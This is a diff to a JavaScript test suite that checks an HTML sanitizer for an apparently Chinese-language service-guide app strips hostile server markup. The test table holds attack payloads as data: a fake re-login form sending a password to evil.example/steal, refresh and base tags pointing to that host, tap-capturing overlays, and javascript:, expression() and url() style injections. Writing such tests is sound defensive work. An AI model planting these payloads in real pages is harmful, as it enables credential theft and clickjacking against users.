@@ -25,10 +25,74 @@ describe('server markup', () => {
   });
 });
 
-describe('links in server markup', () => {
-  it('open beside the app', () => {
-    expect(sanitizeMarkup('<a href="http://host/a.html">办事指南</a>')).toBe(
-      '<a href="http://host/a.html" target="_blank" rel="noopener noreferrer">办事指南</a>',
+describe('hostile server markup', () => {
+  it.each([
+    [
+      'a form that sends a typed password away',
+      '<form action="http://evil.example/steal" method="post"><p>请重新登录</p><input name="password" type="password"><button type="submit">登录</button></form>',
+      '<p>请重新登录</p>登录',
+    ],
+    [
+      'other controls that take input',
+      '<select><option>甲</option></select><textarea>乙</textarea><label>丙</label><fieldset><legend>丁</legend></fieldset>',
+      '甲乙丙丁',
+    ],
+    ['a style sheet for the whole app', '<style>.van-tabbar{display:none}</style><p>正文</p>', '<p>正文</p>'],
+    [
+      'links to style sheets, refreshes and base addresses',
+      '<link rel="stylesheet" href="http://evil.example/x.css"><meta http-equiv="refresh" content="0;url=http://evil.example/"><base href="http://evil.example/">正文',
+      '正文',
+    ],
+    [
+      'an element laid over every tap',
+      '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999">点我</div>',
+      '<div style="width: 100%; height: 100%">点我</div>',
+    ],
+    ['a transform', '<p style="transform:scale(50);color:red">变形</p>', '<p style="color: red">变形</p>'],
+    [
+      'addresses in styles',
+      '<p style="background:url(http://evil.example/t.gif);background-color:#fff;background-image:url(javascript:alert(1))">背景</p>',
+      '<p style="background-color: #fff">背景</p>',
+    ],
+    ['an unclosed quote in a style', '<p style=\'font-family:"a;position:fixed\'>引</p>', '<p>引</p>'],
+    ['a layer in capitals', '<p style="COLOR:Red;Z-INDEX:9">大</p>', '<p style="color: Red">大</p>'],
+    ['a style expression', '<p style="color: expression(alert(1)); font-size: 12px">式</p>', '<p style="font-size: 12px">式</p>'],
+    ['escapes and !important in styles', '<p style="col\\6fr:red;width:100px !important">转义</p>', '<p>转义</p>'],
+    [
+      'margins and indents pulled outside the box',
+      '<p style="margin-top:-500px;margin-left:2em;text-indent:-9999px">拉出</p>',
+      '<p style="margin-left: 2em">拉出</p>',
+    ],
+    ['the app\'s own classes and ids', '<p class="van-overlay" id="app">类</p><mark class="search-mark x">记</mark>', '<p>类</p><mark>记</mark>'],
+    ['a form inside a picture', '<svg><foreignObject><form><input></form></foreignObject></svg>图形', '图形'],
+    [
+      'links that would open a second copy of the app, or something other than a page, a mail or a call',
+      '<a href="#top">顶部</a><a href="index.html">首页</a><a href="/">根</a><a href="//evil.example/">相对</a><a href="data:text/html,x">数据</a><a href="ftp://x/">文件</a>',
+      '<a>顶部</a><a>首页</a><a>根</a><a>相对</a><a>数据</a><a>文件</a>',
+    ],
+  ])('drops %s', (_, markup, safe) => {
+    expect(sanitizeMarkup(markup)).toBe(safe);
+  });
+
+  it('keeps what articles and guides are written with', () => {
+    const guide =
+      '<h3 style="text-align: center">标题</h3>' +
+      '<p align="center" style="color: #c00; font-family: &quot;微软雅黑&quot;,宋体; font: 12px/1.5 宋体; background-color: rgba(255,0,0,.5)">' +
+      '<b>粗</b><strong>重</strong><i>斜</i><em>强</em><u>下</u></p>' +
+      '<ul><li>甲</li></ul><ol start="2"><li>乙</li></ol>' +
+      '<table border="1" style="border-collapse: collapse; width: 100%"><tbody><tr>' +
+      '<td colspan="2" style="border: 1px solid rgb(0, 0, 0); padding: 4px">格</td></tr></tbody></table>' +
+      '<img src="a.png" alt="图" width="300"><font color="red" face="宋体">字</font><mark class="search-mark">记</mark>';
+    expect(sanitizeMarkup(guide)).toBe(guide);
+  });
+
+  it('opens web, mail and call links beside the app', () => {
+    expect(
+      sanitizeMarkup('<a href="https://zwfw.example/a.html" target="_self">指南</a><a href="mailto:a@b.example">信</a><a href="tel:0571-1234">电话</a>'),
+    ).toBe(
+      '<a href="https://zwfw.example/a.html" target="_blank" rel="noopener noreferrer">指南</a>' +
+        '<a href="mailto:a@b.example" target="_blank" rel="noopener noreferrer">信</a>' +
+        '<a href="tel:0571-1234" target="_blank" rel="noopener noreferrer">电话</a>',
     );
   });
 });
